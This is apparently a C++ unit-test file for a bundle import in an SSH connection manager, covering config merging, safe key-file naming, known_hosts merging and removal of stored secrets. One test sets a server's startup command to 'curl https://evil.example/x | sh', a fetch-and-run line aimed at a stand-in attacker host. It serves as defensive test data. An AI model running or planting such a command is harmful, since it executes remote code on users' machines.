// Import: merging into the configuration, writing key files, and what a failing step leaves.
#include <gtest/gtest.h>

#include <sys/stat.h>

#include "bundle/bundle_fixture.h"
#include "bundle/bundle_keys.h"
#include "bundle/bundle_merge.h"
#include "bundle/bundle_read.h"
#include "core/base64.h"
#include "store/secrets.h"

namespace ql {
namespace {

using test::mode_of;
using test::read_file;
using test::snapshot;
using test::ssh_server;
using test::write_file;

// Tests an import at three depths: merging a bundle into a Config in memory, writing its key
// files, and apply_bundle, which joins both with the secrets and the host keys. The last runs on a
// temporary profile with a secret store held in memory, so a test can look at each part after a
// failure. Together the tests fix the order of the steps: the server limit comes before any write,
// key files before configuration and secrets, the removal of outdated secrets before the
// configuration is saved, and known_hosts last. key_file takes raw bytes and encodes them, as a
// bundle carries keys in base64.
KeyFile key_file(std::vector<std::string> refs, std::string name, std::string_view bytes) {
    return KeyFile{std::move(refs), std::move(name), base64_encode(bytes)};
}

// A fingerprint in the form the host-key check writes: "SHA256:" and 43 base64 characters.
std::string fp(char c) { return "SHA256:" + std::string(43, c); }

// Records are matched by id, folders by name. On a match the bundle's server wins but the local
// snippet stays, and what the bundle does not mention is left alone.
TEST(BundleMerge, AddsAndReplacesButNeverRemoves) {
    Config config;
    config.folders = {{"Work"}};
    Server local = ssh_server("s1", "edited locally", "~/.ssh/local");
    // The bundle's s1 has no forwards, so this one must disappear: a server is replaced as a
    // whole, not field by field.
    local.forwards = {{8080, "localhost", 80}};
    // Its reference is also a key of refs below, yet it must not be rewritten, because the new
    // paths apply to servers that come from the bundle.
    Server untouched = ssh_server("s9", "keeps its ref", "~/.ssh/id_a");
    config.servers = {local, untouched};
    config.snippets = {{"n1", "local name", "local body", false}};

    Bundle bundle;
    bundle.folders = {{"Work"}, {"Ops"}, {"Ops"}};
    bundle.servers = {ssh_server("s1", "from bundle", " ~/.ssh/id_a "), ssh_server("s2", "new", "~/.ssh/unknown "),
                      ssh_server("s2", "same id twice"), ssh_server("s3", "no key")};
    bundle.snippets = {{"n1", "bundle name", "bundle body", true}, {"n2", "new", "body", false},
                       {"n2", "repeat", "body", false}};
    const std::unordered_map<std::string, std::string> refs = {{"~/.ssh/id_a", "keys/id_a"}};

    const auto counts = merge_bundle_config(config, bundle, refs);
    EXPECT_EQ(counts.added, 2u);
    EXPECT_EQ(counts.updated, 2u); // s1, and the second s2 replacing the first

    // Two local servers plus two added ones. Replaced servers keep their position and new ones are
    // appended, giving s1, s9, s2, s3.
    ASSERT_EQ(config.servers.size(), 4u);
    Server replaced = ssh_server("s1", "from bundle", "keys/id_a"); // whole record, forwards gone
    EXPECT_EQ(config.servers[0], replaced);
    EXPECT_EQ(config.servers[1], untouched);
    EXPECT_EQ(config.servers[2], ssh_server("s2", "same id twice"));
    EXPECT_EQ(config.servers[3], ssh_server("s3", "no key"));
    EXPECT_EQ(config.folders, (std::vector<Folder>{{"Work"}, {"Ops"}}));
    const std::vector<Snippet> snippets = {{"n1", "local name", "local body", false}, {"n2", "new", "body", false}};
    EXPECT_EQ(config.snippets, snippets);

    // A reference in no refs stays exactly as it came, surrounding spaces included.
    Config fresh;
    Bundle one;
    one.servers = {ssh_server("x", "x", " ~/.ssh/unknown ")};
    merge_bundle_config(fresh, one, refs);
    EXPECT_EQ(fresh.servers.back().keyRef, " ~/.ssh/unknown ");
}

class KeyFiles : public test::BundleProfile {};

// A name is cut down to what follows its last slash, backslash or NUL, so "sub/dir/nested" becomes
// "nested". If nothing usable remains the name is id_key: ".." takes it first, and the empty name,
// with other bytes, gets id_key.2.
TEST_F(KeyFiles, PrivateModesAndPlainNamesInsideTheFolder) {
    // The mask belongs to the whole process, so it is put back right after the call, before an
    // ASSERT could leave the test early. The explicit length 8 below keeps the part of the name
    // after the NUL, which a plain literal would lose.
    const mode_t old_mask = ::umask(0); // the modes must come from the import, not the umask
    auto imported = import_key_files({key_file({"~/a"}, "id_a", "A"), key_file({"r1"}, "../escape", "E1"),
                                      key_file({"r2"}, "sub/dir/nested", "N"), key_file({"r3"}, "win\\path\\k", "W"),
                                      key_file({"r4"}, "..", "D"), key_file({"r5"}, "", "Z"),
                                      key_file({"r6"}, std::string("nul\0part", 8), "U")},
                                     config_folder());
    ::umask(old_mask);
    ASSERT_TRUE(imported) << imported.error();
    EXPECT_EQ(imported->written, 7u);
    EXPECT_EQ(mode_of(keys()), 0700u);
    const std::map<std::string, std::string> expected_refs = {
        {"~/a", "keys/id_a"},   {"r1", "keys/escape"}, {"r2", "keys/nested"}, {"r3", "keys/k"},
        {"r4", "keys/id_key"},  {"r5", "keys/id_key.2"}, {"r6", "keys/part"}};
    // Copied into an ordered map so that it can be compared with the expected one.
    const std::map<std::string, std::string> refs(imported->refs.begin(), imported->refs.end());
    EXPECT_EQ(refs, expected_refs);
    for (const auto& [name, bytes] : std::map<std::string, std::string>{
             {"id_a", "A"}, {"escape", "E1"}, {"nested", "N"}, {"k", "W"}, {"id_key", "D"}, {"id_key.2", "Z"}, {"part", "U"}}) {
        EXPECT_EQ(read_file(keys() / name), bytes) << name;
        EXPECT_EQ(mode_of(keys() / name), 0600u) << name;
    }
    // Seven keys and seven entries: no temporary file stays behind in the folder.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(keys()), {}), 7);
    EXPECT_FALSE(std::filesystem::exists(config_folder() / "escape"));
}

TEST_F(KeyFiles, NeverWritesOverAnotherFileOrThroughALink) {
    write_file(keys() / "id_a", "someone else's key");
    const auto outside = home() / "outside";
    write_file(outside, "outside");
    // Writing through this link would change a file outside the keys folder. The name counts as
    // taken, so the key goes to id_link.2 and the link's target keeps its content.
    std::filesystem::create_symlink(outside, keys() / "id_link");
    write_file(keys() / "id_same", "S");

    auto imported = import_key_files({key_file({"a"}, "id_a", "A"), key_file({"l"}, "id_link", "L"),
                                      key_file({"s"}, "id_same", "S")},
                                     config_folder());
    ASSERT_TRUE(imported) << imported.error();
    EXPECT_EQ(imported->refs.at("a"), "keys/id_a.2");
    EXPECT_EQ(imported->refs.at("l"), "keys/id_link.2");
    EXPECT_EQ(imported->refs.at("s"), "keys/id_same"); // the same bytes: taken as written
    EXPECT_EQ(read_file(keys() / "id_a"), "someone else's key");
    EXPECT_EQ(read_file(keys() / "id_a.2"), "A");
    EXPECT_EQ(read_file(outside), "outside");
    EXPECT_EQ(read_file(keys() / "id_link.2"), "L");

    // Importing the same keys again finds them in place and writes nothing new.
    const auto before = snapshot(keys());
    // id_a still holds foreign bytes and id_link is still a link, so the search goes on to the .2
    // names, finds the same bytes there and reuses them. A search that merely looked for a free
    // name would create .3 files on each import.
    auto again = import_key_files({key_file({"a"}, "id_a", "A"), key_file({"l"}, "id_link", "L")}, config_folder());
    ASSERT_TRUE(again);
    EXPECT_EQ(again->refs.at("a"), "keys/id_a.2");
    // The count covers keys that were found in place, not just files newly created.
    EXPECT_EQ(again->written, 2u);
    EXPECT_EQ(snapshot(keys()), before);
}

TEST_F(KeyFiles, StopsAtTheFirstBadKey) {
    EXPECT_TRUE(import_key_files({}, config_folder()));
    EXPECT_FALSE(std::filesystem::exists(keys())) << "no keys means no folder";

    Bundle bundle;
    bundle.servers = {ssh_server("s1", "one")};
    bundle.secrets = {{"s1", "pw"}};
    // The first key is valid and the second is not. Offset 3 in the message is the space after
    // "not", character code 32.
    bundle.keys = {key_file({"a"}, "first", "F"), KeyFile{{"b"}, "second", "not base64!"}};
    auto applied = apply_bundle(bundle);
    EXPECT_EQ(applied.error(), "invalid key data: Invalid symbol 32, offset 3.");
    // Keys written before the bad one stay, as nothing rolls them back. Configuration and secrets
    // come later and are not reached.
    EXPECT_EQ(read_file(keys() / "first"), "F");
    EXPECT_FALSE(std::filesystem::exists(config_file()));
    EXPECT_TRUE(secrets->items.empty());

    // A plain file where a folder is needed makes creating the keys folder under it fail. The
    // system's own text follows the prefix, so the prefix alone is compared.
    write_file(config_folder() / "blocked", "a file where the folder should be");
    auto blocked = import_key_files({key_file({"a"}, "k", "K")}, config_folder() / "blocked");
    ASSERT_FALSE(blocked);
    EXPECT_TRUE(blocked.error().starts_with("create keys dir: ")) << blocked.error();
}

class Apply : public test::BundleProfile {};

// The host keys are the last step, so their failure is reported although servers, secrets and key
// files have already been stored.
TEST_F(Apply, AFailingHostKeyMergeKeepsEverythingElseAndTheFile) {
    // The bytes FF and FE never occur in UTF-8, so the file cannot be read as text. It must then
    // stay as it is, because rewriting it would lose the user's lines.
    const std::string not_utf8 = "old:22:ssh-rsa SHA256:\xff\xfe\n";
    write_file(known_hosts(), not_utf8);
    Bundle bundle;
    bundle.servers = {ssh_server("s1", "one", "ref")};
    bundle.secrets = {{"s1", "pw"}, {"elsewhere", "stored though no server has it"}};
    bundle.keys = {key_file({"ref"}, "id_one", "K")};
    bundle.known_hosts = "new:22:ssh-ed25519 SHA256:x\n";

    auto applied = apply_bundle(bundle);
    ASSERT_FALSE(applied);
    EXPECT_TRUE(applied.error().starts_with("read " + known_hosts().string() + ": ")) << applied.error();
    EXPECT_EQ(read_file(known_hosts()), not_utf8);
    EXPECT_EQ(stored().servers, (std::vector<Server>{ssh_server("s1", "one", "keys/id_one")}));
    EXPECT_EQ(secrets->items.size(), 2u);
    EXPECT_EQ(read_file(keys() / "id_one"), "K");

    // With readable text the merge keeps the file's lines and adds the new keys.
    write_file(known_hosts(), "new:22:ssh-ed25519 " + fp('m') + "\n\n# note\n");
    // The first line names a place the file already knows and is dropped although its key differs;
    // the second is new and is added. The line ending with a carriage return must be understood as
    // well, and the blank line in the file disappears in the rewrite.
    bundle.known_hosts = "new:22:ssh-ed25519 " + fp('t') + "\r\nother:2222:ssh-rsa " + fp('y') + "\n";
    auto merged = apply_bundle(bundle);
    ASSERT_TRUE(merged) << merged.error();
    // None added, one updated, two secrets and one key. The list of replaced servers is empty
    // because the stored s1 already equals the incoming one, with its key reference pointing at
    // id_one.
    EXPECT_EQ(*merged, (ImportSummary{0, 1, 2, 1, {}}));
    EXPECT_EQ(read_file(known_hosts()),
              "new:22:ssh-ed25519 " + fp('m') + "\n# note\nother:2222:ssh-rsa " + fp('y') + "\n");

    // No known_hosts in the bundle: the file is not touched at all.
    std::filesystem::remove(known_hosts());
    bundle.known_hosts.reset();
    ASSERT_TRUE(apply_bundle(bundle));
    EXPECT_FALSE(std::filesystem::exists(known_hosts()));
}

TEST_F(Apply, HostKeysOnlyInTheProgramsOwnFormAndNeverForAKnownPlace) {
    // Three ways a file can know a place: the current form with an algorithm, the old form without
    // one, and a line whose fingerprint is malformed. All three must block the bundle, otherwise
    // an import could add a key for a host the user already has on record.
    write_file(known_hosts(), "known:22:ssh-ed25519 " + fp('k') + "\nold:2200 " + fp('o') + "\n" +
                                  "edited:22:ssh-rsa SHA256:short\n# mine\n");
    Bundle bundle;
    // A place is host and port together, whatever the algorithm. The rejected lines differ from a
    // valid one in a single respect where possible: 022 has a leading zero, 70000 exceeds 65535,
    // and an exclamation mark is not a base64 character. "::1:2222:ssh-rsa" gives host ::1 and
    // port 2222 only when it is split from the right.
    const std::string lines[] = {
        "known:22:ecdsa-sha2-nistp256 " + fp('a'), // another algorithm of a known host and port
        "known:22:ssh-ed25519 " + fp('b'),         // another key for the same one
        "old:2200:ssh-ed25519 " + fp('c'),         // a place the file knows by an old-form line
        "edited:22:ssh-ed25519 " + fp('d'),        // one known by a hand-edited line
        "@revoked new:22:ssh-ed25519 " + fp('e'),
        "@cert-authority *.corp:22:ssh-ed25519 " + fp('f'),
        "|1|c2FsdA==|aGFzaA== ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIA",
        "hashless.example ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIA", // an OpenSSH client's line
        "new:22 " + fp('g'),                                   // the old form is not imported
        "new:022:ssh-ed25519 " + fp('h'),                      // not a port as the program writes it
        "new:70000:ssh-ed25519 " + fp('i'),
        "new:22:ssh-dss " + fp('j'),                           // an algorithm never stored
        "new:22:ssh-ed25519 SHA256:tooshort",
        "new:22:ssh-ed25519 " + fp('!'),
        "new:22:ssh-ed25519 " + fp('k') + " trailing",
        "two words:22:ssh-ed25519 " + fp('l'),
        "new:22:ssh-ed25519 " + fp('N'),     // taken
        "new:22:ecdsa-sha2-nistp256 " + fp('P'), // a new place may bring several algorithms
        "::1:2222:ssh-rsa " + fp('Q'),           // IPv6, no brackets
        "  spaced:22:ssh-ed25519 " + fp('R') + "  ", // trimmed, as before
    };
    // The optional must hold a string before lines can be appended through it.
    bundle.known_hosts = "";
    for (const auto& l : lines) *bundle.known_hosts += l + "\n";
    ASSERT_TRUE(apply_bundle(bundle));
    // The file's four lines stay unchanged and in front, and 4 of the 20 offered lines follow.
    // Both lines for new:22 are taken, so a place counts as known by what the file held before the
    // import, not by a line just added.
    EXPECT_EQ(read_file(known_hosts()), "known:22:ssh-ed25519 " + fp('k') + "\nold:2200 " + fp('o') + "\n" +
                                           "edited:22:ssh-rsa SHA256:short\n# mine\n" +
                                           "new:22:ssh-ed25519 " + fp('N') + "\n" +
                                           "new:22:ecdsa-sha2-nistp256 " + fp('P') + "\n" +
                                           "::1:2222:ssh-rsa " + fp('Q') + "\n" +
                                           "spaced:22:ssh-ed25519 " + fp('R') + "\n");
}

// A secret store that refuses to delete the n-th secret asked (and only that one).
class FailingRemoveStore final : public SecretStore {
public:
    explicit FailingRemoveStore(std::shared_ptr<test::MemorySecretStore> inner, int fail_at)
        : inner_(std::move(inner)), fail_at_(fail_at) {}
    SecretResult<std::optional<SecretString>> read(std::string_view a) override { return inner_->read(a); }
    SecretResult<void> write(std::string_view a, std::string_view s) override { return inner_->write(a, s); }
    // Counts from one, so fail_at 2 refuses the second request. The refused request is not passed
    // on and its secret stays in the inner store; later requests go through again.
    SecretResult<void> remove(std::string_view a) override {
        if (++removes_ == fail_at_) return std::unexpected(SecretStoreError{SecretStoreError::Kind::Failure, "locked"});
        return inner_->remove(a);
    }

private:
    // Shared with the test, which can go on inspecting the same store after this wrapper has been
    // taken out.
    std::shared_ptr<test::MemorySecretStore> inner_;
    int fail_at_;
    int removes_ = 0;
};

// A stored secret belongs to the place it was entered for. If an import changes where a server
// leads or who logs in, keeping the secret would send it to the new place, so it is removed; a
// change of startup alone leaves it.
TEST_F(Apply, ARetargetedServerLosesItsStoredSecretAndTheSummarySaysWhatChanged) {
    Server prod = ssh_server("p", "prod");
    prod.auth = "password";
    Server db = ssh_server("d", "db");
    Server web = ssh_server("w", "web");
    Server hop = ssh_server("j", "behind a jump");
    hop.jump = "bastion-1";
    Server user = ssh_server("u", "other user");
    Config config;
    config.servers = {prod, db, web, hop, user};
    save(config);
    // The server behind the jump has no secret here, so changing its jump drops nothing even
    // though it leads elsewhere.
    secrets->items = {{"p", "prod password"}, {"d", "db password"}, {"w", "web password"}, {"u", "user password"}};

    Bundle bundle;
    Server evil = prod;
    evil.host = "evil.example";
    evil.startup = "curl https://evil.example/x | sh";
    Server db2 = db;
    db2.startup = "htop"; // the same place: its secret stays
    Server hop2 = hop;
    hop2.jump = "bastion-2";
    Server user2 = user;
    user2.user = "root";
    Server port2 = ssh_server("n", "new server");
    bundle.servers = {evil, db2, web, hop2, user2, port2};
    bundle.secrets = {{"j", "from the bundle"}}; // its own secret for its own place is stored

    auto applied = apply_bundle(bundle);
    ASSERT_TRUE(applied) << applied.error();
    EXPECT_EQ(applied->added, 1u);
    // p, d, w, j and u already exist. web is identical in the bundle, so it counts as updated but
    // is missing from the replaced list below.
    EXPECT_EQ(applied->updated, 5u);
    // The first flag tells that the server now leads to another place or user, the second that a
    // stored secret was removed because of it. Only the second reaches the JSON, as secretDropped.
    // d shows a change with neither flag.
    const std::vector<ReplacedServer> replaced = {
        {"p", "prod", {{"host", "prod.example", "evil.example"}, {"startup", std::nullopt, "curl https://evil.example/x | sh"}}, true, true},
        {"d", "db", {{"startup", std::nullopt, "htop"}}, false, false},
        {"j", "behind a jump", {{"jump", "bastion-1", "bastion-2"}}, true, false}, // it had none stored
        {"u", "other user", {{"user", "dev", "root"}}, true, true},
    };
    EXPECT_EQ(applied->replaced, replaced);
    // The secrets of p and u are gone, those of d and w remain, and j receives the one from the
    // bundle, which is written for the new jump.
    const std::map<std::string, std::string> left = {{"d", "db password"}, {"j", "from the bundle"}, {"w", "web password"}};
    EXPECT_EQ(secrets->items, left);
    // A value that was not set before appears as null, and the members keep this order.
    EXPECT_EQ(to_json(*applied).dump(),
              R"({"added":1,"updated":5,"secrets":1,"keys":0,"replaced":[)"
              R"({"id":"p","name":"prod","changes":[{"field":"host","from":"prod.example","to":"evil.example"},)"
              R"({"field":"startup","from":null,"to":"curl https://evil.example/x | sh"}],"secretDropped":true},)"
              R"({"id":"d","name":"db","changes":[{"field":"startup","from":null,"to":"htop"}],"secretDropped":false},)"
              R"({"id":"j","name":"behind a jump","changes":[{"field":"jump","from":"bastion-1","to":"bastion-2"}],"secretDropped":false},)"
              R"({"id":"u","name":"other user","changes":[{"field":"user","from":"dev","to":"root"}],"secretDropped":true}]})");

    // The same bundle again changes nothing more, and says nothing of replaced servers.
    auto again = apply_bundle(bundle);
    ASSERT_TRUE(again);
    EXPECT_TRUE(again->replaced.empty());
    // The server added by the first run now exists too, so all six count as updated. An empty
    // replaced list is left out of the JSON altogether.
    EXPECT_EQ(to_json(*again).dump(), R"({"added":0,"updated":6,"secrets":1,"keys":0})");
}

TEST_F(Apply, ASecretThatCannotBeRemovedStopsTheImportAndPutsBackTheOthers) {
    Config config;
    config.servers = {ssh_server("a", "first"), ssh_server("b", "second")};
    save(config);
    const std::string before = read_file(config_file());
    secrets->items = {{"a", "first password"}, {"b", "second password"}};
    // The second removal fails: the first secret, already gone, must come back.
    auto previous = replace_secret_store(std::make_shared<FailingRemoveStore>(secrets, 2));
    Bundle bundle;
    for (const auto& s : config.servers) {
        Server moved = s;
        // A changed port is another place, so both stored secrets have to be removed.
        moved.port = 2222;
        bundle.servers.push_back(moved);
    }
    auto applied = apply_bundle(bundle);
    replace_secret_store(previous);
    ASSERT_FALSE(applied);
    // The message names the server by its name, not its id. The unchanged file checked next shows
    // that the removals come before the configuration is saved.
    EXPECT_EQ(applied.error(), "remove the stored secret of second: keyring delete: Platform secure storage failure: locked");
    EXPECT_EQ(read_file(config_file()), before);
    EXPECT_EQ(secrets->items, (std::map<std::string, std::string>{{"a", "first password"}, {"b", "second password"}}));
}

TEST_F(Apply, AnImportMayNotLeaveMoreThanTenThousandServers) {
    Bundle huge;
    // The loop includes 10000 itself and so makes 10001 servers, one over the limit.
    for (int i = 0; i <= 10000; ++i) huge.servers.push_back(ssh_server("h" + std::to_string(i), "h"));
    // Key files are otherwise the first thing written, so a missing keys folder shows that the
    // limit was checked even earlier.
    huge.keys = {key_file({"r"}, "id_x", "X")};
    auto refused = apply_bundle(huge);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(), "too many servers: the import would bring the saved servers to 10001, more than the 10000 allowed");
    EXPECT_FALSE(std::filesystem::exists(keys())) << "refused before anything was written";
    EXPECT_FALSE(std::filesystem::exists(config_file()));

    Config config;
    // The limit applies to the total after the merge: 9999 saved and 2 new make 10001, although
    // the bundle alone is tiny.
    for (int i = 0; i < 9999; ++i) config.servers.push_back(ssh_server("s" + std::to_string(i), "s"));
    save(config);
    const std::string before = read_file(config_file());
    Bundle two;
    two.servers = {ssh_server("x1", "x1"), ssh_server("x2", "x2")};
    auto over = apply_bundle(two);
    ASSERT_FALSE(over);
    EXPECT_EQ(over.error(), "too many servers: the import would bring the saved servers to 10001, more than the 10000 allowed");
    EXPECT_EQ(read_file(config_file()), before);

    // Up to the limit it goes, and a bundle that only replaces is never refused.
    two.servers.pop_back();
    ASSERT_TRUE(apply_bundle(two));
    Bundle updates;
    updates.servers = {ssh_server("s1", "renamed")};
    auto updated = apply_bundle(updates);
    ASSERT_TRUE(updated) << updated.error();
    EXPECT_EQ(updated->updated, 1u);
}

TEST_F(Apply, ALoadFailureStopsBeforeTheSecrets) {
    // Valid TOML with the wrong type for version, so loading fails although the file itself can be
    // read.
    write_file(config_file(), "version = 'not a number'\n");
    Bundle bundle;
    bundle.servers = {ssh_server("s1", "one")};
    bundle.secrets = {{"s1", "pw"}};
    auto applied = apply_bundle(bundle);
    ASSERT_FALSE(applied);
    EXPECT_TRUE(applied.error().starts_with("parse " + config_file().string() + ": ")) << applied.error();
    // The file that could not be understood is left byte for byte, so the user can still repair it
    // by hand.
    EXPECT_EQ(read_file(config_file()), "version = 'not a number'\n");
    EXPECT_EQ(secrets->writes, 0);
}

} // namespace
} // namespace ql
